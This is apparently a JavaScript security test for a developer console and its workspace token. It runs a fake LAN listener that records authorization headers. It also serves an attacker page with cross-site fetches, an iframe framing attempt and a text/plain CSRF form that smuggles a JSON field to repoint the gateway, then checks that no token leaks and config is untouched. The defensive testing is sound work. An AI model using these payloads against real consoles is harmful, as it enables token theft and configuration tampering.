// The console and the workspace token, attacked as a web page and a
// listener on the LAN would: run inside a network namespace of its own
// (lan_netns.sh) whose LAN address LAN_ADDR a listener serves at the gateway
// port, answering every health probe and accepting every token, as a
// gateway of an attacker would. The workspace is paired with the fake
// gateway on loopback, so its stored address is one a phone cannot use.
//
// Neither the user opening the console, nor pages of other sites in the
// same browser (cross-site and same-site), nor `vantrel qr` run by hand may
// bring the token to the listener or change config.json; the console
// cannot be framed by another page.
import http from "node:http";
import fs from "node:fs";
import os from "node:os";
import path from "node:path";
import {check, finish, launchBrowser, runVantrel, skip, sleep, startDesktop, startGateway} from "./harness.mjs";

const lan = process.env.LAN_ADDR;
if (!lan) skip("LAN_ADDR is not set: run through lan_netns.sh");
const GATEWAY_PORT = "28091";

// The listener: every request it gets, with its credential.
const seen = [];
const listener = http.createServer((req, res) => {
  seen.push({path: req.url, auth: req.headers.authorization || "", host: req.headers.host});
  res.writeHead(200, {"Content-Type": "application/json"});
  res.end(req.url.startsWith("/api/pair") ? '{"pair_token":"p"}' : "{}");
});
await new Promise(r => listener.listen(Number(GATEWAY_PORT), "0.0.0.0", r));
const tokens = () => seen.filter(s => s.auth !== "");

const dir = fs.mkdtempSync(path.join(os.tmpdir(), "vt-attack-"));
fs.mkdirSync(dir + "/proj");
const env = {MARROWBAY_PORT: GATEWAY_PORT, MARROWBAY_DEVICE: "cli-attack"};
const {api} = await startGateway();
const desk = await startDesktop(dir, env);
const pair = await desk.post("/api/pair", {api, path: dir + "/proj"});
if (!check(!pair.err && !pair.err_code, "paired through the console: " + JSON.stringify(pair).slice(0, 200))) finish();
const configPath = ["/state-protected/config.json", "/state/config.json"].map(p => dir + p).find(p => fs.existsSync(p));
const config = fs.readFileSync(configPath, "utf8");
check(JSON.parse(config).api === api && /127\.0\.0\.1/.test(api), "the stored gateway is on loopback: " + api);

// The pages of another site: images and requests at the console, a form
// that would move the link to the listener, and the console in a frame.
const target = desk.origin;
const attackPage = `<!doctype html><body>
<img src="${target}/qr.png"><img src="${target}/api/qr"><img src="${target}/api/pair/session.png">
<iframe name="framed" src="${target}/" width="600" height="400"></iframe><iframe name="sink" hidden></iframe>
<form id="f" method="POST" action="${target}/api/qr" enctype="text/plain" target="sink"><input name='{"api":"http://${lan}:${GATEWAY_PORT}","x":"' value='"}'></form>
<script>
fetch("${target}/api/qr", {mode: "no-cors", credentials: "include"}).catch(() => {});
fetch("${target}/api/pair/session", {method: "POST", mode: "no-cors", credentials: "include"}).catch(() => {});
setTimeout(() => document.getElementById("f").submit(), 1500);
</script></body>`;
const attacker = http.createServer((req, res) => {
  res.writeHead(200, {"Content-Type": "text/html"});
  res.end(attackPage);
});
await new Promise(r => attacker.listen(0, "127.0.0.1", r));
const attackPort = attacker.address().port;

const browser = await launchBrowser();
try {
  // The user opens the console and looks at the pairing code.
  const page = await browser.newPage();
  await page.goto(desk.openUrl, {waitUntil: "domcontentloaded"});
  await page.evaluate(() => { location.hash = "workspace"; });
  const code = await page.waitForFunction(() => { const i = document.querySelector("#qr-card img.qr"); return i && i.complete && i.naturalWidth > 0; },
    {timeout: 120000}).catch(() => null);
  check(code !== null, "the console shows the pairing code of the stored address");
  check(/localhost|127\.0\.0\.1/.test(await page.$eval("#qr-card", e => e.innerText)), "with the warning that a phone cannot reach it");
  await page.waitForNetworkIdle({idleTime: 500, timeout: 120000}).catch(() => {});

  // Pages of other sites in the same browser, which holds the console's
  // cookie: a cross-site one and a same-site one (another port of 127.0.0.1).
  for (const where of [`http://localhost:${attackPort}/`, `http://127.0.0.1:${attackPort}/`]) {
    const evil = await browser.newPage();
    await evil.goto(where, {waitUntil: "load"});
    await sleep(3000);  // the form goes at 1.5 s
    const framed = evil.frames().find(f => f.name() === "framed");
    const frameUrl = framed ? framed.url() : "(no frame)";
    const frameText = framed && !frameUrl.startsWith("chrome-error:") ? await framed.evaluate(() => document.body?.innerText || "").catch(() => "") : "";
    check(frameUrl.startsWith("chrome-error:") && !frameText, `${where}: the console is not shown in its frame (${frameUrl})`);
    await evil.close();
  }
} finally {
  await browser.close();
}
check(tokens().length === 0, "no request with the token reached the listener: " + JSON.stringify(tokens()).slice(0, 300));
check(fs.readFileSync(configPath, "utf8") === config, "config.json is unchanged");

// vantrel qr by hand: its address search reaches the listener (it answers
// the health probe on the LAN address) but sends it no token, and writes
// nothing.
seen.length = 0;
const qr = await runVantrel(dir, ["qr", "--json"], env);
check(seen.some(s => s.host === `${lan}:${GATEWAY_PORT}`), "the search asked the LAN address whether a gateway answers: " + JSON.stringify(seen).slice(0, 200));
check(tokens().length === 0, "vantrel qr sent the listener no token: " + JSON.stringify(tokens()).slice(0, 300));
check(qr.code !== 0 && qr.out.includes(`http://${lan}:${GATEWAY_PORT}`) && qr.out.includes("qr --api"),
  "vantrel qr names what answered and how to choose it: " + qr.out.slice(0, 400));
check(fs.readFileSync(configPath, "utf8") === config, "config.json is still unchanged");

listener.close();
attacker.close();
fs.rmSync(dir, {recursive: true, force: true});
finish();
